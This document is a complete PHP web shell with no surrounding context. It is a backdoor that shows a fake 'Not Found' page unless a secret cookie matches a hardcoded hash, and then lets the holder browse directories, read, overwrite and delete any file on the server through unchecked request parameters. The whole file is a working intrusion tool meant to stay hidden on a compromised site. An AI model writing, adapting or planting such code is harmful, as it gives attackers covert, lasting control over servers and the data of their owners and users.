<?php
session_start();
if (sha1($_COOKIE['auth'] ?? '') !== 'f7c3bc1d808e04732adf679965ccc34ca7ae3441') {
    die('<h1>Not Found</h1>');
}
$dir = isset($_GET['d']) ? $_GET['d'] : getcwd();
if (isset($_POST['save'])) {
    file_put_contents($_POST['path'], $_POST['content']);
}
if (isset($_GET['del'])) {
    unlink($_GET['del']);
}
echo '<h3>' . htmlspecialchars($dir) . '</h3><ul>';
foreach (scandir($dir) as $e) {
    echo '<li><a href="?d=' . urlencode($dir . '/' . $e) . '">' . htmlspecialchars($e) . '</a></li>';
}
echo '</ul>';
if (isset($_GET['view'])) {
    echo '<textarea>' . htmlspecialchars(file_get_contents($_GET['view'])) . '</textarea>';
}
